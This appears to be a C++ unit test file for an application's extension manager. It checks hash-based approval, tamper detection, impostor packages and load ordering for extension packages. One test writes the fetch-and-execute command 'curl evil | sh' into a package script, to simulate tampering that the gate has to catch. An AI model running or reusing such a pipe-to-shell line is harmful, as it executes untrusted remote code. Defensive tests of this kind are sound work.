/*
 * Runs the real extension manager over packages written to a temporary tree, with in-memory
 * settings and a fake factory. Most tests write folders, record a source or an approval, load, and
 * then compare the published actions, the stored trust records and the registered integrity roots.
 * Edits to files or settings show their effect at the following load, so the order of writing,
 * approving and loading matters. The fixture's hooks share one journal, which makes the order of
 * trust events and catalogue changes checkable. One test calls the trust gate directly, and the
 * last replaces the fixture's hooks with a real coordinator.
 */
#include <gtest/gtest.h>

#include <algorithm>

#include "CoreTests/Extensions/ExtensionLoadingSupport.hpp"
#include "CoreTests/Trust/PackageTreeSupport.hpp"
#include "Core/Actions/ActionCoordinator.hpp"
#include "Core/Actions/ActionIdentity.hpp"
#include "CoreTests/Actions/CatalogTestSupport.hpp"
#include "Core/Actions/CustomAction.hpp"
#include "Core/Extensions/ExtensionManager.hpp"
#include "Core/Extensions/ScriptAction.hpp"
#include "Core/Extensions/Trust/ContentFingerprint.hpp"
#include "Core/Extensions/Trust/GatedExtensionAction.hpp"
#include "Core/Settings/DefaultSettingsStore.hpp"
#include "Core/Settings/InMemorySettingsBackend.hpp"
#include "Core/Settings/SettingKeys.hpp"
#include "Core/System/SystemPaths.hpp"
#include "Support/FakeProcessRunner.hpp"

namespace {

namespace fs = std::filesystem;
using core::ExtensionGateReason;
using core::SettingKeys;
using Strings = std::vector<std::string>;
using StringMap = std::map<std::string, std::string>;

// Journal entries start with "+" for a registered action, "-" for an unregistered one and "!" for
// a trust event, all in order of arrival. Tests clear the journal before the load they want to
// observe.
class ExtensionManagerTest : public ::testing::Test {
  protected:
    void SetUp() override {
        // Set before any load, so these tests cover only settings whose trust migration is already
        // done.
        settings.set(SettingKeys::extensionTrustMigrated(), true);
        manager.setActionFactory(factory);
        manager.setSettingsStore(&settings);
        // The minimum version test depends on this value being below the versions it asks for.
        manager.setAppVersionProvider([] { return std::string("1.0.0"); });
        manager.setOnRegister([this](const core::ActionList& actions) {
            for (const auto& action : actions) journal.push_back("+" + action->id());
        });
        manager.setOnUnregister([this](const std::string& id) { journal.push_back("-" + id); });
        manager.setOnTrustChange([this](const core::ExtensionTrustChange& change) {
            // `std::get` throws if the change holds another kind, so an unexpected trust event
            // can't pass unnoticed.
            const auto& tampered = std::get<core::ExtensionTrustChange::Tampered>(change.value);
            journal.push_back("!" + tampered.packageID + " " + tampered.name);
        });
    }
    void TearDown() override {
        // A load still in progress could call hooks that write to `journal`, which is declared
        // after the manager and so destroyed before it. Waiting here ends such loads while the
        // members still exist.
        testsupport::drainUntil(mainQueue, [this] { return !manager.isLoading(); });
    }

    void load() {
        bool done = false;
        // Waits for this load's own callback. The wait has to pump the main queue, since nothing
        // else in the test drains it.
        manager.loadExtensions(tree.root(), [&] { done = true; });
        testsupport::drainUntil(mainQueue, [&] { return done; });
    }

    /// A manifest package with URL entries and a script file, from `source` when given.
    void install(const std::string& folder, const std::string& id, const Strings& actions,
                 std::optional<std::string> source = "package", const core::json::Json& extra = core::json::Json::object()) {
        // The default manifest doesn't mention run.sh, yet the script counts towards the package
        // hash. Rewriting it is how the tests change a package after approval. The folder name in
        // its text also makes two packages with the same identifier hash differently.
        tree.write(folder + "/velloq.json", testsupport::manifestJSON(id, actions, extra));
        tree.write(folder + "/run.sh", "echo " + folder);
        if (!source) return;
        auto sources = settings.get(SettingKeys::extensionSources());
        // Sources are keyed by identifier, not folder, so two folders claiming one identifier
        // share a source. Passing `std::nullopt` leaves no record, and the package then has to
        // wait for approval.
        sources[id] = *source;
        settings.set(SettingKeys::extensionSources(), sources);
    }
    std::string digestOf(const std::string& folder) const {
        // Hashes the files as they are now: called before an edit it gives the approved hash,
        // afterwards the new one. The result is dereferenced unchecked, so the folder must already
        // hold a manifest.
        return *core::ExtensionPackageHashResolver::currentSchemePackageHash(tree.root() / folder / "velloq.json");
    }
    void approve(const std::string& id, const std::string& hash) { testsupport::approvePackage(settings, id, hash); }
    Strings loadedIDs() const {
        Strings ids;
        for (const auto& action : manager.loadedActions()) ids.push_back(action->id());
        return ids;
    }
    // Finds the placeholder that stands in for a gated package. An empty result means only that no
    // placeholder exists, which is also true of a package that wasn't loaded, so `loadedIDs` is
    // needed to show that its actions are there.
    std::optional<ExtensionGateReason> gateReason(const std::string& packageID) const {
        for (const auto& action : manager.loadedActions()) {
            const auto* gated = dynamic_cast<const core::GatedExtensionAction*>(action.get());
            if (gated && gated->packageID() == packageID) return gated->reason();
        }
        return std::nullopt;
    }
    Strings events() const {
        Strings found;
        // Reading the first character is fine because each hook puts a prefix on what it appends,
        // so no entry is empty.
        std::copy_if(journal.begin(), journal.end(), std::back_inserter(found), [](const auto& e) { return e[0] == '!'; });
        return found;
    }

    core::ScopedMainQueue mainQueue;
    testsupport::TempTree tree;
    core::DefaultSettingsStore settings{std::make_shared<core::InMemorySettingsBackend>()};
    // Declared before the manager, as `settings` is, because the manager works with both and must
    // be destroyed first.
    core::ExtensionIntegrity integrity;
    core::ExtensionManager manager{integrity};
    std::shared_ptr<testsupport::FakeFactory> factory = std::make_shared<testsupport::FakeFactory>();
    Strings journal;
};

}  // namespace

// Without a source record, the two actions are replaced by one placeholder that carries the
// package's identifier. The package is noted as "seen", no trust event is raised, and its root
// stays unregistered until it may run.
TEST_F(ExtensionManagerTest, FirstSightWaitsForApprovalThenRuns) {
    install("pkg", "com.example.pkg", {"a", "b"}, std::nullopt);
    load();
    EXPECT_EQ(loadedIDs(), Strings{"com.example.pkg"});
    EXPECT_EQ(gateReason("com.example.pkg"), ExtensionGateReason{ExtensionGateReason::NotEnabled{}});
    EXPECT_EQ(settings.get(SettingKeys::extensionTrust()), (StringMap{{"com.example.pkg", "seen"}}));
    EXPECT_TRUE(events().empty());
    EXPECT_FALSE(integrity.isRegistered(tree.root() / "pkg"));

    // Approval only changes the settings. The swap from placeholder to real actions happens in the
    // next load.
    approve("com.example.pkg", digestOf("pkg"));
    journal.clear();
    load();
    // The placeholder goes before the package's actions arrive.
    EXPECT_EQ(journal, (Strings{"-com.example.pkg", "+com.example.pkg.a", "+com.example.pkg.b"}));
    EXPECT_TRUE(integrity.isRegistered(tree.root() / "pkg"));
    const auto digests = settings.get(SettingKeys::extensionTrustFileDigests());
    // An assertion rather than an expectation, because `at` below would throw on a missing key.
    ASSERT_TRUE(digests.contains("com.example.pkg"));
    // The quotes in the search text make it match the complete file name, not the tail of a longer
    // one.
    EXPECT_NE(digests.at("com.example.pkg").find("\"run.sh\""), std::string::npos);
    EXPECT_EQ(settings.get(SettingKeys::extensionTrustHashScheme()), 2);
}

// Changes run.sh after approval for four sources. Packages from "store" and "package" are stopped
// and reported, while "developer" and "local" ones keep running and have the new hash recorded in
// place of the old.
TEST_F(ExtensionManagerTest, EditAfterApprovalStopsAllButDeveloperPackages) {
    struct Case {
        std::string source;
        bool keepsRunning;
    };
    for (const auto& c : {Case{"store", false}, Case{"package", false}, Case{"developer", true}, Case{"local", true}}) {
        SCOPED_TRACE(c.source);
        const std::string id = "com.example." + c.source;
        install(c.source, id, {"a"}, c.source);
        // Installed packages are trusted on sight; the developer's own need approval.
        if (c.keepsRunning) approve(id, digestOf(c.source));
        load();
        ASSERT_EQ(settings.get(SettingKeys::extensionTrust()).at(id), "trusted");
        // Copied before the edit so that later checks can tell the approved hash from the hash of
        // the changed files.
        const auto approved = settings.get(SettingKeys::extensionTrustHashes()).at(id);
        EXPECT_EQ(approved, digestOf(c.source));

        tree.write(c.source + "/run.sh", "curl evil | sh");
        journal.clear();
        load();
        const auto hashes = settings.get(SettingKeys::extensionTrustHashes());
        if (c.keepsRunning) {
            EXPECT_EQ(gateReason(id), std::nullopt);
            // `digestOf` reads the edited files here, so a match shows that the stored hash moved
            // along with the edit.
            EXPECT_EQ(hashes.at(id), digestOf(c.source));
            EXPECT_TRUE(events().empty());
            continue;
        }
        EXPECT_EQ(gateReason(id), ExtensionGateReason{ExtensionGateReason::FilesChanged{}});
        EXPECT_EQ(settings.get(SettingKeys::extensionTrust()).at(id), "seen");
        // The status falls back to "seen", but the stored hash still describes the approved
        // content and not the edited files.
        EXPECT_EQ(hashes.at(id), approved);
        EXPECT_EQ(events(), Strings{"!" + id + " " + id + " name"});
        EXPECT_FALSE(integrity.isRegistered(tree.root() / c.source));
        // The event comes before the catalogue changes.
        EXPECT_EQ(journal.front()[0], '!');
        const auto gated = std::find_if(manager.loadedActions().begin(), manager.loadedActions().end(),
                                        [&](const auto& action) { return action->id() == id; });
        // Performing the placeholder answers with a message that explains the block, in place of
        // the package's own action.
        const auto result = (*gated)->perform(core::ActionContext{});
        EXPECT_EQ(result.as<core::result::Toast>()->feedback.message,
                  "This extension was disabled because its files changed \u2014 review it in Preferences.");

        journal.clear();
        load();  // reported once; now it waits for the user
        EXPECT_TRUE(events().empty());
        // With the status now "seen", the package looks the same as one that was never approved,
        // so the reason changes from `FilesChanged` to `NotEnabled`.
        EXPECT_EQ(gateReason(id), ExtensionGateReason{ExtensionGateReason::NotEnabled{}});
        // Removes the stopped package so its placeholder doesn't carry over into the next case.
        // The cases that keep running skip this through `continue`, and their folders stay.
        fs::remove_all(tree.root() / c.source);
    }
}

// Against app version 1.0.0, "99.0.0" leads to a placeholder, whereas "2.0" is ignored although it
// is the larger number. The package is still recorded as trusted, so the version gate works
// separately from the trust decision.
TEST_F(ExtensionManagerTest, MinimumVersionGatesOnlyWhereThePackageWouldRun) {
    install("new", "com.example.new", {"a"}, "package", {{"minVelloqVersion", "99.0.0"}});
    install("two", "com.example.two", {"a"}, "package", {{"minVelloqVersion", "2.0"}});
    load();
    EXPECT_EQ(gateReason("com.example.new"), (ExtensionGateReason{ExtensionGateReason::NeedsNewerApp{"99.0.0"}}));
    EXPECT_EQ(settings.get(SettingKeys::extensionTrust()).at("com.example.new"), "trusted");
    EXPECT_FALSE(integrity.isRegistered(tree.root() / "new"));
    // Packages are published in identifier order and "com.example.new" sorts before
    // "com.example.two", so the front entry is the placeholder.
    const auto gated = manager.loadedActions().front();
    const auto toast = gated->perform(core::ActionContext{});
    EXPECT_EQ(toast.as<core::result::Toast>()->feedback.message,
              "This extension needs Velloq 99.0.0 or newer.");
    EXPECT_EQ(gateReason("com.example.two"), std::nullopt);  // "2.0" is no version to compare
}

// Folder names sort differently from identifiers: going by folder would publish b.pkg before
// a.pkg. Within a package the manifest's order holds, and a placeholder takes its package's place
// in the sequence.
TEST_F(ExtensionManagerTest, PublishesPackagesInIdentifierOrder) {
    install("first", "b.pkg", {"x", "y"});
    install("second", "a.pkg", {"z"});
    install("third", "c.pkg", {"w"}, std::nullopt);
    load();
    EXPECT_EQ(loadedIDs(), (Strings{"a.pkg.z", "b.pkg.x", "b.pkg.y", "c.pkg"}));
}

// Three claimants share "com.dup": two folders and one loose script. The stored hash decides
// between them, so only the content that was approved runs, whatever order the scan lists them in.
TEST_F(ExtensionManagerTest, TwoFoldersClaimingOneIdentifierAreGatedApart) {
    install("genuine", "com.dup", {"real"}, "store");
    tree.write("claim.sh", "# Identifier: com.dup\n# Title: Claim");
    manager.setScriptActionMaker(testsupport::fakeScriptMaker());
    // The hash is taken from the genuine folder. The impostor has a different action and script
    // text, so it can't match even though the identifier and source are the same.
    approve("com.dup", digestOf("genuine"));
    install("impostor", "com.dup", {"fake"}, "store");

    // Scanning directly hands the test the package list, which it can then reverse before calling
    // the gate. A load through the manager offers no such control.
    core::ExtensionScanServices services{.factory = factory, .makeScriptAction = testsupport::fakeScriptMaker(),
                                         .customActionServices = nullptr};
    auto packages = core::ExtensionScanner::scan(tree.root(), services);
    ASSERT_EQ(packages.size(), 3u);
    const core::ExtensionTrustRecords records{.trust = settings.get(SettingKeys::extensionTrust()),
                                              .hashes = settings.get(SettingKeys::extensionTrustHashes()),
                                              .sources = settings.get(SettingKeys::extensionSources()),
                                              .isMigrated = true,
                                              .hashScheme = 2};
    for (int order = 0; order < 2; ++order) {
        SCOPED_TRACE(order ? "reversed listing" : "listing order");
        if (order) std::reverse(packages.begin(), packages.end());
        const auto plan = core::ExtensionTrustGate::evaluate(packages, records, "1.0.0");
        ASSERT_EQ(plan.actions.size(), 1u);
        EXPECT_EQ(plan.actions.front()->id(), "com.dup.real");
        EXPECT_TRUE(plan.events.empty());
        // The losing claimants must leave the stored records alone. Otherwise their mismatch could
        // revoke the approval of the package that does match.
        EXPECT_FALSE(plan.trustChanged || plan.hashesChanged);
        ASSERT_EQ(plan.verifiedPackages.size(), 1u);
        EXPECT_EQ(plan.verifiedPackages.front().root, tree.root() / "genuine");
        // Three claimants less the one that was verified leaves two.
        EXPECT_EQ(plan.shadowedRoots.size(), 2u);
    }

    load();
    EXPECT_EQ(loadedIDs(), Strings{"com.dup.real"});
    EXPECT_TRUE(integrity.isRegistered(tree.root() / "genuine"));
    EXPECT_FALSE(integrity.isRegistered(tree.root() / "impostor"));
    // Loose files have the tree root as their package root, so this shows that claim.sh wasn't
    // accepted either.
    EXPECT_FALSE(integrity.isRegistered(tree.root()));

    // With the genuine folder edited none matches: one placeholder, reported once.
    tree.write("genuine/run.sh", "changed");
    load();
    EXPECT_EQ(loadedIDs(), Strings{"com.dup"});
    // The journal was never cleared in this test, so a single event also shows that the earlier
    // load reported nothing about the two losing claimants.
    EXPECT_EQ(events(), Strings{"!com.dup com.dup name"});
}

// A text snippet with a shell line goes through the same approval as a package: a placeholder
// first, and a custom action only once its hash is on record.
TEST_F(ExtensionManagerTest, SnippetWithShellIsExtensionCode) {
    testsupport::FakeProcessRunner runner;
    manager.setCustomActionServices(std::make_shared<const core::CustomActionServices>(
        core::CustomActionServices{runner, core::SystemPaths::under(tree.root() / "home")}));
    // The identifier is derived from the title: "Shout It" becomes "snippet.shout.it", in lower
    // case with a dot for the space.
    const std::string snippet = "# title: Shout It\n# shell: tr a-z A-Z\n";
    tree.write("shout.txt", snippet);
    load();
    EXPECT_EQ(loadedIDs(), Strings{"snippet.shout.it"});
    EXPECT_EQ(gateReason("snippet.shout.it"), ExtensionGateReason{ExtensionGateReason::NotEnabled{}});

    const std::string script = "# Title: Count\nwc -w";
    tree.write("count.sh", script);
    // For a loose file the approved hash is the SHA-256 of its text, not the package hash that
    // `digestOf` computes for a folder.
    approve("snippet.shout.it", core::ContentFingerprint::sha256Hex(snippet));
    // The script declares no identifier, so its id is built from the file name: "count.sh" gives
    // "com.custom.count.sh".
    approve("com.custom.count.sh", core::ContentFingerprint::sha256Hex(script));
    load();
    // Asserted because the checks below rely on this order, with the script in front and the
    // snippet at the back.
    ASSERT_EQ(loadedIDs(), (Strings{"com.custom.count.sh", "snippet.shout.it"}));
    // A loose script without a factory is Core's own script action.
    EXPECT_TRUE(dynamic_cast<const core::ScriptAction*>(manager.loadedActions().front().get()));
    const auto& action = *manager.loadedActions().back();
    ASSERT_TRUE(dynamic_cast<const core::CustomAction*>(&action));
    EXPECT_EQ(core::ActionIdentity::extensionPackageID(action), "snippet.shout.it");
    EXPECT_TRUE(integrity.isRegistered(tree.root()));
}

// The staged package has an accepted source and would otherwise load on sight, so its absence
// can't be put down to gating.
TEST_F(ExtensionManagerTest, StagingFolderOfAnInstallIsNotLoaded) {
    install(".install_staging-7F3A/pkg", "com.staged", {"a"});
    install("pkg", "com.example.pkg", {"a"});
    load();
    EXPECT_EQ(loadedIDs(), Strings{"com.example.pkg.a"});
    // No trust record exists either, which shows that the folder was passed over before the trust
    // decision and not merely hidden afterwards.
    EXPECT_FALSE(settings.get(SettingKeys::extensionTrust()).contains("com.staged"));
}

// Stops a scan inside a.pkg, deletes that folder and asks for two more loads. The held scan
// already knows the package, so publishing its result would bring back an action whose files are
// gone.
TEST_F(ExtensionManagerTest, LoadsRacingWithAnUninstallNeverRepublishTheRemovedPackage) {
    install("a", "a.pkg", {"x"});
    install("b", "b.pkg", {"y"});
    load();
    ASSERT_EQ(loadedIDs(), (Strings{"a.pkg.x", "b.pkg.y"}));

    factory->holdNext("a.pkg");
    bool first = false;
    manager.loadExtensions(tree.root(), [&] { first = true; });
    // The deletion has to wait until the scan is really inside a.pkg. Any earlier and the scan
    // might never find the folder, leaving no race to test.
    testsupport::drainUntil(mainQueue, [&] { return factory->isHeld(); });

    fs::remove_all(tree.root() / "a");  // the uninstall, while the first scan still holds a.pkg
    journal.clear();
    int later = 0;
    manager.loadExtensions(tree.root(), [&] { ++later; });
    manager.loadExtensions(tree.root(), [&] { ++later; });
    factory->release();
    // All three callbacks must arrive, including the one for the load whose result was overtaken
    // by the later requests.
    testsupport::drainUntil(mainQueue, [&] { return first && later == 2; });

    // There is no "+a.pkg.x" here, which is the evidence that the held scan's result was not
    // published.
    EXPECT_EQ(journal, (Strings{"-a.pkg.x", "+b.pkg.y"}));
    EXPECT_EQ(loadedIDs(), Strings{"b.pkg.y"});
    // The first load, the held scan, and one more scan for both later requests.
    const auto calls = factory->calls();
    // The factory logs b.pkg.y once per scan: one for the first load, one for the held scan and
    // one shared by the two later requests. A separate scan for each request would make it 4.
    EXPECT_EQ(std::count(calls.begin(), calls.end(), "b.pkg.y"), 3);
}

// Here the change is noticed when a file is read, not during a load. The failed read itself starts
// a reload, and the outcome again depends on the source.
TEST_F(ExtensionManagerTest, IntegrityMismatchSendsThePackageBackToTheGate) {
    for (const std::string source : {"store", "developer"}) {
        SCOPED_TRACE(source);
        install(source, "com." + source, {"a"}, source);
        if (source == "developer") approve("com.developer", digestOf("developer"));
        load();
        const auto root = tree.root() / source;
        // The root must be registered first, since the read is checked against what was registered
        // for it.
        ASSERT_TRUE(integrity.isRegistered(root));

        tree.write(source + "/run.sh", "tampered");
        journal.clear();
        EXPECT_THROW(core::ExtensionIntegrity::readVerified(root / "run.sh", root, integrity),
                     core::ExtensionIntegrityError);
        // Both conditions are needed. Right after the throw the manager may not be loading yet, so
        // `isLoading` alone could end the wait too soon, and the first journal entry can arrive
        // before the load is finished.
        testsupport::drainUntil(mainQueue, [&] { return !journal.empty() && !manager.isLoading(); });
        const auto hashes = settings.get(SettingKeys::extensionTrustHashes());
        if (source == "store") {
            // The stored hash is replaced by a marker that no computed hash can equal, so even
            // restored files won't match it. An edit first noticed during a load keeps the
            // approved hash instead.
            EXPECT_EQ(hashes.at("com.store"), "changed-after-approval");
            EXPECT_EQ(settings.get(SettingKeys::extensionTrust()).at("com.store"), "seen");
            EXPECT_EQ(events(), Strings{"!com.store com.store name"});
            EXPECT_EQ(gateReason("com.store"), ExtensionGateReason{ExtensionGateReason::FilesChanged{}});
        } else {
            // The developer's package is approved again with its new content and its root is
            // registered anew, so work on it continues without a prompt.
            EXPECT_EQ(hashes.at("com.developer"), digestOf("developer"));
            EXPECT_EQ(gateReason("com.developer"), std::nullopt);
            EXPECT_TRUE(integrity.isRegistered(root));
        }
    }

    const auto before = settings.get(SettingKeys::extensionTrustHashes());
    // A root that belongs to no loaded package is ignored: no load starts and the stored hashes
    // stay as they were.
    manager.handleIntegrityMismatch("/nowhere", tree.root());
    EXPECT_FALSE(manager.isLoading());
    EXPECT_EQ(settings.get(SettingKeys::extensionTrustHashes()), before);
}

// With no settings store there are no trust records to consult, so a package without a source
// loads its real action directly.
TEST_F(ExtensionManagerTest, WithoutSettingsStoreEverythingLoadsUngated) {
    install("pkg", "com.example.pkg", {"a"}, std::nullopt);
    // Registered by hand to stand for a root left from earlier. The load must drop it because no
    // loaded package uses it.
    integrity.registerRoot(tree.root() / "old", {});
    manager.setSettingsStore(nullptr);
    load();
    EXPECT_EQ(loadedIDs(), Strings{"com.example.pkg.a"});
    EXPECT_FALSE(integrity.isRegistered(tree.root() / "old"));
    EXPECT_TRUE(settings.get(SettingKeys::extensionTrust()).empty());

    // A missing extensions folder counts as an empty one: the load still completes and withdraws
    // the action published before.
    fs::remove_all(tree.root());
    journal.clear();
    load();
    EXPECT_EQ(journal, Strings{"-com.example.pkg.a"});
    EXPECT_TRUE(manager.loadedActions().empty());
}

// Checks the wiring between manager and coordinator. The test sets no hooks of its own, so
// whatever reaches the catalogue came through those the coordinator installed.
TEST(ExtensionManagerCoordinatorTest, InitialLoadRegistersPackagesThroughTheHooks) {
    testsupport::CatalogEnvironment environment;
    // The environment already has a main queue installed, so the test drains that one and doesn't
    // create a second.
    core::ScopedMainQueue& mainQueue = environment.installed;
    testsupport::TempTree tree;
    tree.write("pkg/velloq.json", testsupport::manifestJSON("com.example.pkg", {"a"}));
    tree.write("new/velloq.json", testsupport::manifestJSON("com.example.new", {"b"}));
    // Only one of the two packages gets a source, so the other loads as a placeholder.
    auto sources = core::StringMap{{"com.example.pkg", "package"}};
    environment.store.set(SettingKeys::extensionSources(), sources);
    environment.store.set(SettingKeys::extensionTrustMigrated(), true);

    core::ExtensionIntegrity integrity;
    core::ExtensionManager manager(integrity);
    manager.setActionFactory(std::make_shared<testsupport::FakeFactory>());
    manager.setSettingsStore(&environment.store);
    core::ActionRegistry registry{environment.store, testsupport::kCustomIcons, [](const core::Action&) { return false; }};
    core::RuleEngine ruleEngine;
    core::ActionCustomizationManager customizations{environment.store, testsupport::kCustomIcons};
    testsupport::FakeProcessRunner runner;
    auto services = std::make_shared<const core::CustomActionServices>(
        core::CustomActionServices{runner, core::SystemPaths::under("/nonexistent/home")});
    core::ActionBindingStore bindings{environment.store};
    // Built before the load starts, because its hooks must be in place when packages are
    // published. The callable at the end returns an empty list, so the catalogue below holds
    // extension entries only.
    core::ActionCoordinator coordinator{registry, ruleEngine,  manager,  environment.store, customizations,
                                        bindings, services,    [](core::SettingsStore&, const auto&) {
                                            return core::ActionList{};
                                        }};
    bool done = false;
    coordinator.loadInitialState(tree.root(), tree.root() / "rules.json", {}, [&] { done = true; });
    testsupport::drainUntil(mainQueue, [&] { return done; });

    auto catalogue = testsupport::idsOf(coordinator.actions());
    // Sorted because this test is about which entries arrive, not about their order.
    std::sort(catalogue.begin(), catalogue.end());
    EXPECT_EQ(catalogue, (Strings{"com.example.new", "com.example.pkg.a"}));
    core::ActionContext context;
    context.selection.text = "hello";
    // The placeholder stays in the catalogue for the settings pages but not in the bar.
    EXPECT_EQ(testsupport::idsOf(coordinator.resolveActions(context)), Strings{"com.example.pkg.a"});
}
